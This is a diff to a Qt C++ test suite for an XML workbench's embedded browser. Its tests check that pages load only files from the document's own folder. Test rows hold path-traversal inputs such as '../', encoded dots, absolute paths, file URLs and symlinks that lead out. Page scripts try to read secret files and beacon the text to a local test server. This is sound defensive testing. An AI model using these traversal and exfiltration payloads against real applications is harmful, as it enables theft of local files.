@@ -6,9 +6,12 @@
 #include "documenteditor.h"
 #include "ewbsearchtext.h"
 #include "formlayout.h"
+#include "pagescheme.h"
 #include "statusmessagestrip.h"
+#include "testhttpserver.h"
 #include "workbenchactions.h"
 #include "workbenchfixture.h"
+#include "xmlcommands.h"
 #include "zerkwebbrowser.h"
 
 #include <QAction>
@@ -20,6 +23,8 @@
 #include <QMessageBox>
 #include <QApplication>
 #include <QElapsedTimer>
+#include <QFileInfo>
+#include <QImage>
 #include <QRegularExpression>
 #include <QPrintPreviewDialog>
 #include <QPrintPreviewWidget>
@@ -34,6 +39,7 @@
 #include <QTest>
 #include <QTimer>
 #include <QToolButton>
+#include <QUrl>
 #include <QWebEnginePage>
 
 #include <unistd.h>
@@ -72,6 +78,35 @@ QByteArray ReadAll(const QString &path)
     return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
 }
 
+void WriteFile(const QString &path, const QByteArray &bytes)
+{
+    QFile file(path);
+    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
+        qFatal("cannot write the fixture %s", qPrintable(path));
+}
+
+const QByteArray kSecretOutside = "GEHEIM-AUSSEN-4711";
+const QByteArray kSecretInside = "GEHEIM-INNEN-4712";
+
+// A document's folder "dokument" in a parent folder: pictures and secrets beside the document,
+// below it and outside it, a sibling folder whose name begins like the document's, and links
+// that lead in and out.
+void MakeFolderTree(const QString &root)
+{
+    QDir(root).mkpath(QStringLiteral("dokument/unten"));
+    QDir(root).mkpath(QStringLiteral("dokument-zwei"));
+    QImage picture(4, 3, QImage::Format_RGB32);
+    picture.fill(Qt::red);
+    for (const char *name : {"aussen.png", "dokument/bild.png", "dokument/unten/bild.png", "dokument-zwei/bild.png"})
+        picture.save(root + u'/' + QLatin1String(name));
+    WriteFile(root + QStringLiteral("/geheim.txt"), kSecretOutside);
+    WriteFile(root + QStringLiteral("/dokument/geheim.txt"), kSecretInside);
+    WriteFile(root + QStringLiteral("/dokument/gestalt.css"), "p { color: rgb(1, 2, 3); }");
+    QFile::link(QStringLiteral("../aussen.png"), root + QStringLiteral("/dokument/link-aussen.png"));
+    QFile::link(QStringLiteral("bild.png"), root + QStringLiteral("/dokument/link-innen.png"));
+    QFile::link(QStringLiteral(".."), root + QStringLiteral("/dokument/hinauf"));
+}
+
 // Takes the addresses the desktop is asked to open.
 class DesktopRecorder : public QObject
 {
@@ -94,6 +129,9 @@ class BrowserTest : public QObject
     TZerkWebBrowser *view = nullptr;
     DesktopRecorder desktop;
     QTemporaryDir folder;
+    QTemporaryDir tree;
+
+    QString inTree(const QString &relative) const { return tree.path() + u'/' + relative; }
 
     TVareRADForm *window() const { return fixture->window(); }
 
@@ -131,6 +169,7 @@ private Q_SLOTS:
         ClearStoredSettings();
         fixture = new WorkbenchFixture;
         fixture->createWindow();
+        MakeFolderTree(tree.path());
         window()->controls().pan_info->setPauseForTests(0);
         window()->controls().pan_info->setBeepForTests([] {});
         for (const char *scheme : {"http", "https", "mailto"})
@@ -176,11 +215,25 @@ private Q_SLOTS:
         view = window()->browserTab().ensureBrowser();
         QVERIFY(view);
         QCOMPARE(window()->browserTab().ensureBrowser(), view);
-        QVERIFY(!window()->controls().tabEWB->findChild<QWidget *>(QStringLiteral("eWBPlaceholder")));
         QVERIFY(!view->hasDocument());
+        // The view has nothing to show before the engine's first frame: the placeholder stays
+        // in front of it, as large as the tab.
+        const QWidget *placeholder = window()->controls().tabEWB->findChild<QWidget *>(QStringLiteral("eWBPlaceholder"));
+        QVERIFY(placeholder && placeholder->isVisible());
+        QCOMPARE(placeholder->geometry(), window()->controls().tabEWB->rect());
+        QTRY_VERIFY(view->isVisible());
+        QCOMPARE(window()->controls().tabEWB->childAt(view->geometry().center()), placeholder);
+        const QSize size = window()->size();
+        const QSize tabSize = window()->controls().tabEWB->size();
+        window()->resize(size + QSize(40, 30));
+        QTRY_VERIFY(window()->controls().tabEWB->size() != tabSize);
+        QCOMPARE(placeholder->geometry(), window()->controls().tabEWB->rect());
+        window()->resize(size);
         show(QStringLiteral("<p>erste Seite</p>"));
         QVERIFY(view->hasDocument());
         QVERIFY(EngineProcesses() > 0);
+        QTRY_VERIFY(!window()->controls().tabEWB->findChild<QWidget *>(QStringLiteral("eWBPlaceholder")));
+        QVERIFY(view->isVisible());
     }
 
     void linesInLinesOut()
@@ -316,6 +369,103 @@ private Q_SLOTS:
         show(QStringLiteral("<link rel=\"stylesheet\" href=\"gestalt.css\"><p id=\"p\">schlicht</p>"));
         QVERIFY(js(QStringLiteral("getComputedStyle(document.getElementById('p')).color")).toString()
                 != QStringLiteral("rgb(1, 2, 3)"));
+    }
+
+    // The page scheme serves what lies in the document's folder or below it, and nothing that a
+    // path or a link reaches outside it.
+    void pageFolderFileStaysInsideTheFolder_data()
+    {
+        QTest::addColumn<QString>("request");
+        QTest::addColumn<QString>("served");
+        QTest::newRow("beside") << "dokument/bild.png" << "dokument/bild.png";
+        QTest::newRow("below") << "dokument/unten/bild.png" << "dokument/unten/bild.png";
+        QTest::newRow("link inside") << "dokument/link-innen.png" << "dokument/bild.png";
+        QTest::newRow("up and out") << "dokument/../aussen.png" << "";
+        QTest::newRow("up and back in") << "dokument/unten/../bild.png" << "";
+        QTest::newRow("outside") << "aussen.png" << "";
+        QTest::newRow("sibling folder") << "dokument-zwei/bild.png" << "";
+        QTest::newRow("link out") << "dokument/link-aussen.png" << "";
+        QTest::newRow("folder link out") << "dokument/hinauf/aussen.png" << "";
+        QTest::newRow("the folder itself") << "dokument" << "";
+        QTest::newRow("missing") << "dokument/fehlt.png" << "";
+    }
+    void pageFolderFileStaysInsideTheFolder()
+    {
+        QFETCH(QString, request);
+        QFETCH(QString, served);
+        const QString realRoot = QFileInfo(tree.path()).canonicalFilePath();
+        QCOMPARE(PageFolderFile(inTree(QStringLiteral("dokument")), inTree(request)),
+                 served.isEmpty() ? QString() : realRoot + u'/' + served);
+        QCOMPARE(PageFolderFile(QString(), inTree(request)), QString());
+    }
+
+    // The same in the view: a picture beside the page shows, one outside it never arrives.
+    void thePageShowsOnlyFilesOfItsFolder_data()
+    {
+        QTest::addColumn<QString>("source");
+        QTest::addColumn<bool>("shown");
+        QTest::newRow("beside") << "bild.png" << true;
+        QTest::newRow("below") << "unten/bild.png" << true;
+        QTest::newRow("link inside") << "link-innen.png" << true;
+        QTest::newRow("parent folder") << "../aussen.png" << false;
+        QTest::newRow("encoded dots") << "%2e%2e/aussen.png" << false;
+        QTest::newRow("absolute path") << inTree(QStringLiteral("aussen.png")) << false;
+        QTest::newRow("sibling folder") << "../dokument-zwei/bild.png" << false;
+        QTest::newRow("link out") << "link-aussen.png" << false;
+        QTest::newRow("folder link out") << "hinauf/aussen.png" << false;
+        QTest::newRow("file address") << "file://" + inTree(QStringLiteral("dokument/bild.png")) << false;
+    }
+    void thePageShowsOnlyFilesOfItsFolder()
+    {
+        QFETCH(QString, source);
+        QFETCH(bool, shown);
+        view->setDocumentFolder(inTree(QStringLiteral("dokument")));
+        show(QStringLiteral("<img id=\"bild\" src=\"%1\">").arg(source));
+        view->setDocumentFolder(QString());
+        QCOMPARE(js(QStringLiteral("document.getElementById('bild').naturalWidth")).toInt(), shown ? 4 : 0);
+    }
+
+    // A page's script may try every way to read a file, beside the page or outside its folder,
+    // and send what it got to a server: the server never sees a file's text. The last row shows
+    // that the way to the server is open.
+    void pageScriptsSendNoFileText_data()
+    {
+        QTest::addColumn<QString>("body");
+        QTest::addColumn<QString>("arrives");
+        const QString frame = QStringLiteral(
+            "<iframe id=\"f\" src=\"%1\"></iframe><script>document.getElementById('f').onload = function () {"
+            " var t; try { t = this.contentDocument.body.innerText; } catch (e) { t = 'verweigert'; } report(t); };"
+            "</script>");
+        const QString xhr = QStringLiteral(
+            "<script>var x = new XMLHttpRequest(); x.onload = () => report(x.responseText);"
+            " x.onerror = () => report('verweigert'); x.open('GET', '%1'); x.send();</script>");
+        const QString fetch = QStringLiteral(
+            "<script>fetch('%1').then(r => r.text()).then(report, () => report('verweigert'));</script>");
+        for (const auto &[name, source] : {std::pair{"beside", "geheim.txt"}, std::pair{"outside", "../geheim.txt"}}) {
+            QTest::addRow("frame %s", name) << frame.arg(QLatin1String(source)) << QString();
+            QTest::addRow("XHR %s", name) << xhr.arg(QLatin1String(source)) << QString();
+            QTest::addRow("fetch %s", name) << fetch.arg(QLatin1String(source)) << QString();
+        }
+        QTest::newRow("the page's own text")
+            << QStringLiteral("<p id=\"t\">SICHTBAR</p><script>report(document.getElementById('t').textContent);</script>")
+            << QStringLiteral("SICHTBAR");
+    }
+    void pageScriptsSendNoFileText()
+    {
+        QFETCH(QString, body);
+        QFETCH(QString, arrives);
+        TestHttpServer server;
+        const QString report = QStringLiteral(
+            "<script>var reported = false; function report(t) { if (reported) return; reported = true;"
+            " new Image().src = '%1/bericht?' + encodeURIComponent(String(t)); }"
+            " setTimeout(() => report('keine Antwort'), 3000);</script>").arg(server.address());
+        view->setDocumentFolder(inTree(QStringLiteral("dokument")));
+        show(report + body);
+        view->setDocumentFolder(QString());
+        QTRY_COMPARE_WITH_TIMEOUT(server.requestedPaths.size(), 1, 10000);
+        const QString received = QUrl::fromPercentEncoding(server.requestedPaths.first().toLatin1());
+        QVERIFY2(!received.contains(QLatin1String("GEHEIM")), qPrintable(received));
+        QVERIFY2(received.contains(arrives), qPrintable(received));
     }
 
     // Links to the web and to mail addresses go to the desktop; '#' links stay in the page.
@@ -522,6 +672,78 @@ private Q_SLOTS:
         view->ShowPrintPreview(3);
         QVERIFY(maximised);
         QCOMPARE(pages, 2);
+    }
+
+    // F8 on a document opened from its file: the page finds the stylesheet and the picture
+    // beside the document.
+    void aTransformationFindsTheFilesBesideTheDocument()
+    {
+        const QString document = inTree(QStringLiteral("dokument/daten.xml"));
+        WriteFile(document, "<?xml version=\"1.0\"?>\n<daten>\n<wert>7</wert>\n</daten>\n");
+        window()->fileCommands().setFileDialog([&](QWidget *, FileDialogRequest &request) {
+            request.fileName = document;
+            return true;
+        });
+        window()->tabs().GehZuRegisteClick(DocumentKind::Xml);
+        window()->actionList().action(QStringLiteral("actOpen"))->trigger();
+        QCOMPARE(window()->documents().FileName(DocumentKind::Xml), document);
+        window()->editor(DocumentKind::Xsl)->setTextUnchanged(QStringLiteral(
+            "<?xml version=\"1.0\"?>\n"
+            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
+            "<xsl:template match=\"/\"><html><head><link rel=\"stylesheet\" href=\"gestalt.css\"/></head>"
+            "<body><p id=\"p\"><xsl:value-of select=\"daten/wert\"/></p><img id=\"bild\" src=\"unten/bild.png\"/>"
+            "</body></html></xsl:template>\n</xsl:stylesheet>\n"));
+        window()->actionList().action(QStringLiteral("actTransform"))->trigger();
+        QTRY_VERIFY_WITH_TIMEOUT(!window()->xmlCommands().isBusy(), 20000);
+        QVERIFY(fixture->messages.isEmpty());
+        QVERIFY(view->WaitUntilComplete());
+        QCOMPARE(js(QStringLiteral("document.getElementById('p').textContent")).toString(), QStringLiteral("7"));
+        QCOMPARE(js(QStringLiteral("getComputedStyle(document.getElementById('p')).color")).toString(),
+                 QStringLiteral("rgb(1, 2, 3)"));
+        QCOMPARE(js(QStringLiteral("document.getElementById('bild').naturalWidth")).toInt(), 4);
+    }
+
+    // Ctrl+P with the focus in the page opens the browser's print preview.
+    void ctrlPInThePageOpensItsPrintPreview()
+    {
+        show(QStringLiteral("<p style=\"height: 500px\">Vorschau</p>"));
+        QWidget *surface = view->focusProxy();
+        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(100, 100));
+        // The dialogs of the tests before leave no window active.
+        window()->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(window()));
+        view->setFocus();
+        QTRY_VERIFY(surface->hasFocus());
+        QString opened;
+        bool maximised = false;
+        QTimer watch;
+        connect(&watch, &QTimer::timeout, this, [&] {
+            auto *dialog = qobject_cast<QDialog *>(QApplication::activeModalWidget());
+            if (!dialog)
+                return;
+            const auto *pages = dialog->findChild<QPrintPreviewWidget *>();
+            if (pages && pages->pageCount() == 0)
+                return;
+            opened = dialog->objectName();
+            maximised = dialog->windowState() & Qt::WindowMaximized;
+            dialog->reject();
+        });
+        watch.start(50);
+        QTest::keyClick(surface, Qt::Key_P, Qt::ControlModifier);
+        QTRY_VERIFY(!opened.isEmpty());
+        QCOMPARE(opened, QStringLiteral("ewbPrintPreview"));
+        QVERIFY(maximised);
+        // With the focus on a control that is neither an editor nor the page, nothing opens.
+        opened.clear();
+        QLineEdit other(window());
+        other.show();
+        window()->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(window()));
+        other.setFocus();
+        QTRY_VERIFY(other.hasFocus());
+        QTest::keyClick(&other, Qt::Key_P, Qt::ControlModifier);
+        QTest::qWait(200);
+        QCOMPARE(opened, QString());
     }
 
     void savedPageHasTheDeclaredEncoding_data()
